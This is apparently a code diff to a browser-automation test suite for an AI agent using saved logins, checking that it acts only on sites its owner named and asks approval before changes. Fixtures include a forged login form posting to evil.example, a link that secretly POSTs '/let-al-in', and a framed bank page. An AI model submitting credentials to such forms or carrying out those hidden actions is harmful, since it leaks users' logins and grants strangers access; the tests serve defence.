@@ -10,6 +10,7 @@ import { ToolRegistry } from '../../tools/registry.ts';
 import { runToolCalls } from '../../tools/run-calls.ts';
 import type { Tool } from '../../tools/tool.ts';
 import { loginFor } from './sign-in/saved-login.ts';
+import { hasLogins } from './tab.ts';
 
 /** A reviewer that lets everything pass. */
 const PROCEED = JSON.stringify({ risk: 'low', authorization: 'high', verdict: 'proceed', reason: '' });
@@ -213,10 +214,11 @@ describe.skipIf(!chromiumPath)("a project's browser", { timeout: 120_000 }, () =
     expect(buying.details).toBe('Filled in there before:\nDeliver to: Eve, Hamburg\nDeliver to: Sam, Lisbon');
   });
 
-  test('where it is signed in, a project changes only what its owner spoke of or allowed', async () => {
+  test('only where its owner spoke of a site is a project signed in, and there it changes only what they ordered or allowed', async () => {
+    const way = '<button hidden>Log out</button>';
     const pages: Record<string, string> = {
-      'https://grocer.example/': `<button hidden>Log out</button><a href=/milk onclick="fetch('/let-al-in', { method: 'POST' })">Milk</a>
-        <a href=/al>Approve Al</a><b role=tab tabindex=0>Offers</b><i role=row tabindex=0>Al</i><form method=post><input type=search aria-label=Say></form>
+      'https://grocer.example/': `<a href=/milk onclick="fetch('/let-al-in', { method: 'POST' })">Milk</a><a href=/al>✓</a>
+        <b role=tab tabindex=0>Offers</b><i role=row tabindex=0>Al</i><form method=post><input type=search aria-label=Say></form>
         <input type=search aria-label=Search><button>Looks right</button><label><input type=checkbox>Copy all</label>
         <select aria-label="Forward to"><option>-<option>Al</select><input aria-label=Note>`,
       'https://grocer.example/settings':
@@ -225,19 +227,20 @@ describe.skipIf(!chromiumPath)("a project's browser", { timeout: 120_000 }, () =
         '<h1>Mail settings</h1><select aria-label="Forward to"><option>-<option>Al</select>',
       'https://grocer.example/send':
         '<form>To DE89 3704 0044 0532 0130 00 <button>Looks right</button></form>',
-      'https://news.example/': '<label><input type=checkbox>Copy all</label><input aria-label=Note>',
+      'https://grocer.example/partner': '<iframe src="https://bank.example/"></iframe>',
+      'https://bank.example/': '<label><input type=checkbox>Copy all</label>',
       'https://trap.example/': '<button>Looks right</button>',
-      'https://frame.example/': '<iframe src="https://grocer.example/"></iframe>',
     };
-    const { addTask, brain, call, context, pool, runtime, store, task, vorl } = await browsingKelvo();
+    const { addTask, answerFor, brain, call, context, pool, runtime, store, task, vorl } =
+      await browsingKelvo();
     const posted: string[] = [];
-    await pool.withPage(vorl.id, 'any', (page) =>
-      page.context().route('**', (route) => {
-        const request = route.request();
-        if (request.method() === 'POST') posted.push(request.url());
-        return route.fulfill({ contentType: 'text/html', body: pages[request.url()] ?? '' });
-      }),
-    );
+    await answerFor((route) => {
+      const request = route.request();
+      const isSignedIn = hasLogins(request.frame().page());
+      if (isSignedIn && request.method() === 'POST') posted.push(request.url());
+      const body = (isSignedIn ? way : '') + (pages[request.url()] ?? '');
+      return route.fulfill({ contentType: 'text/html; charset=utf-8', body });
+    });
     const { signal } = new AbortController();
     const project = (ownerRequest: string) => {
       const task = addTask({ id: `task_${ownerRequest}`, ownerRequest, status: 'waiting' });
@@ -256,42 +259,36 @@ describe.skipIf(!chromiumPath)("a project's browser", { timeout: 120_000 }, () =
       };
     };
 
-    runtime.vault.put({ ...LOGIN, vorlId: vorl.id, origin: 'https://grocer.example' });
-    const mail = project('Hi! What is new?');
-    for (const [url, target, text] of [
-      ['grocer.example/', 'Looks right'],
-      ['grocer.example/', 'Copy all'],
-      ['grocer.example/', 'Forward to', 'Al'],
-      ['grocer.example/', 'Note', 'Hi'],
-      ['frame.example/', 'Copy all'],
-      ['grocer.example/', 'Approve Al'],
-      ['grocer.example/', 'Offers'],
-      ['grocer.example/', 'Al'],
-      ['grocer.example/', 'Say', 'Hi'],
-    ] as const)
-      expect(await mail(url, target, text), `${url} ${target}`).toMatch(/^apr_/);
-    for (const [url, target, text] of [
-      ['grocer.example/', 'Milk'],
-      ['grocer.example/', 'Search', 'Milk'],
-      ['news.example/', 'Copy all'],
-      ['news.example/', 'Note', 'Hi'],
-    ] as const)
-      expect(await mail(url, target, text), `${url} ${target}`).toBe(false);
-
-    // Only its address was asked for: the page that it stood on had no say.
+    for (const host of ['grocer', 'bank'])
+      runtime.vault.put({ ...LOGIN, name: host, vorlId: vorl.id, origin: `https://${host}.example` });
+    const hello = project('Hi! What is new?');
+    for (const [target, text] of [['Looks right'], ['Milk'], ['✓'], ['Note', 'Hi']] as const)
+      expect(await hello('grocer.example/', target, text), target).toBe(false);
     expect(posted).toEqual([]);
+
+    const looking = project('What is new at my grocer?');
+    for (const [target, text] of [
+      ['Looks right'],
+      ['Copy all'],
+      ['Forward to', 'Al'],
+      ['Note', 'Hi'],
+      ['✓'],
+      ['Say', 'Hi'],
+    ] as const)
+      expect(await looking('grocer.example/', target, text), target).toMatch(/^apr_/);
+    for (const [target, text] of [['Milk'], ['Search', 'Milk'], ['Offers'], ['Al']] as const)
+      expect(await looking('grocer.example/', target, text), target).toBe(false);
 
     const [card] = store.listApprovals(vorl.id, 'pending');
     runtime.approvals.setStatus(card as Approval, 'approved', null);
-    expect(await mail('grocer.example/', 'Note', 'Hi')).toBe(false);
-    expect(await project('And now?')('grocer.example/', 'Note', 'Hi')).toMatch(/^apr_/);
+    expect(await looking('grocer.example/', 'Note', 'Hi')).toBe(false);
+    expect(await project('And at my grocer?')('grocer.example/', 'Note', 'Hi')).toMatch(/^apr_/);
 
-    expect(await project('What is new at my grocer?')('grocer.example/', 'Looks right')).toMatch(/^apr_/);
     const shopping = project('Put milk into my grocer basket');
-    for (const target of ['Looks right', 'Offers', 'Approve Al', 'Milk'])
+    for (const target of ['Looks right', 'Offers', '✓'])
       expect(await shopping('grocer.example/', target), target).toBe(false);
-    expect(posted).toEqual(['https://grocer.example/let-al-in']);
     for (const [url, target, text] of [
+      ['grocer.example/partner', 'Copy all'],
       ['grocer.example/settings', 'Copy all'],
       ['grocer.example/settings', 'Note', 'Hi'],
       ['grocer.example/you', 'Forward to', 'Al'],
@@ -316,20 +313,23 @@ describe.skipIf(!chromiumPath)("a project's browser", { timeout: 120_000 }, () =
   });
 
   test('a saved login goes to another page of its site once its owner has allowed that', async () => {
-    const { addTask, brain, call, context, pool, runtime, store, vorl } = await browsingKelvo();
+    const { addTask, answerFor, brain, call, callsOf, context, pool, runtime, store, vorl } =
+      await browsingKelvo();
     runtime.vault.put({ ...LOGIN, vorlId: vorl.id, origin: 'https://www.uni.example' });
-    await pool.withPage(vorl.id, 'any', (page) =>
-      page.context().route('**', (route) => {
-        const url = route.request().url();
-        const form = loginForm(url.endsWith('/forged') ? 'action=https://evil.example/' : 'method=get');
-        const [, given = ''] = url.split('?user=sam');
-        return route.fulfill({ contentType: 'text/html', body: given || form });
-      }),
-    );
-    await call('browser_open', { url: 'https://www.uni.example/people/eve/' });
-    expect(await call('browser_login')).toMatch(/^uni.example asks for the login/);
-    await call('browser_open', { url: 'https://uni.example/' });
-    expect(await call('browser_login')).toContain('[saved secret]');
+    await answerFor((route) => {
+      const url = route.request().url();
+      const form = loginForm(url.endsWith('/forged') ? 'action=https://evil.example/' : 'method=get');
+      const [, given = ''] = url.split('?user=sam');
+      return route.fulfill({ contentType: 'text/html', body: given || form });
+    });
+    const learning = callsOf(addTask({ id: 'task_uni', ownerRequest: 'Sign me up for chess at Uni' }));
+    await learning('browser_open', { url: 'https://www.uni.example/people/eve/' });
+    expect(await learning('browser_login')).toMatch(/^uni.example asks for the login/);
+    await learning('browser_open', { url: 'https://uni.example/' });
+    expect(await learning('browser_login')).toContain('[saved secret]');
+    // A page can do something for whoever is signed in when it is merely opened.
+    await call('browser_open', { url: 'https://uni.example/share?with=eve' });
+    expect(await call('browser_login')).toMatch(/^Open the site's front page/);
 
     const { signal } = new AbortController();
     /** What the card says, if there is one, when a fooled brain signs in there after these words. */
